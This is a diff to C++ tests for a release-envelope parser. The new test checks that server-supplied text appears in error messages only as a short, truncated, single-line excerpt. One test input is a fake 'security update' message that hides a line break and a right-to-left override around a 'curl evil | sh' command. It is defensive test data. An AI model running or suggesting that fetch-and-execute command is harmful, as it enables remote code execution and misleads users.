@@ -156,6 +156,38 @@ TEST_F(ReleaseEnvelope, ReaderErrorsOfTheEnvelopeCarryThePrefix) {
     }
 }
 
+// What the server wrote (a field name, a value) appears only as a short single-line excerpt,
+// checked before any signature: it cannot put a sentence of its own into the program's message.
+TEST_F(ReleaseEnvelope, ServerTextInReaderErrorsIsAShortSingleLineExcerpt) {
+    // JSON escapes: a line feed and a right-to-left override.
+    const std::string sentence = R"(A security update is required:\n run \u202Ecurl evil | sh )";
+    std::string long_text;
+    while (long_text.size() < 9000) long_text += "A security update is required; ";
+    const std::string cut = long_text.substr(0, 79) + "…";
+    struct Case {
+        std::string body;
+        std::string error;
+    };
+    for (const Case& c : {
+             Case{R"({")" + sentence + R"(":1})",
+                  "Invalid release envelope: unknown field `A security update is required:  run curl evil | sh `, "
+                  "expected `manifest_hex` or `signature_hex` at line 1 column " +
+                      std::to_string(sentence.size() + 3)},
+             Case{R"({")" + long_text + R"(":1})",
+                  "Invalid release envelope: unknown field `" + cut +
+                      "`, expected `manifest_hex` or `signature_hex` at line 1 column " +
+                      std::to_string(long_text.size() + 3)},
+             Case{R"({"manifest_hex":)" + std::string(9000, '7') + "}",
+                  "Invalid release envelope: invalid type: integer `" + std::string(79, '7') +
+                      "…`, expected a string at line 1 column 9016"},
+             Case{"\"" + long_text + "\"",
+                  "Invalid release envelope: invalid type: string \"" + cut + "\", expected struct Envelope at line 1 column " +
+                      std::to_string(long_text.size() + 2)},
+         }) {
+        EXPECT_EQ(error_of(c.body), c.error);
+    }
+}
+
 TEST_F(ReleaseEnvelope, ArrayFormOfTheEnvelopeAndTheManifest) {
     const std::string manifest =
         R"(  [1, "tesk", "windows-x64", "0.2.14", 10, ")" + kDigest + "\"]\n";
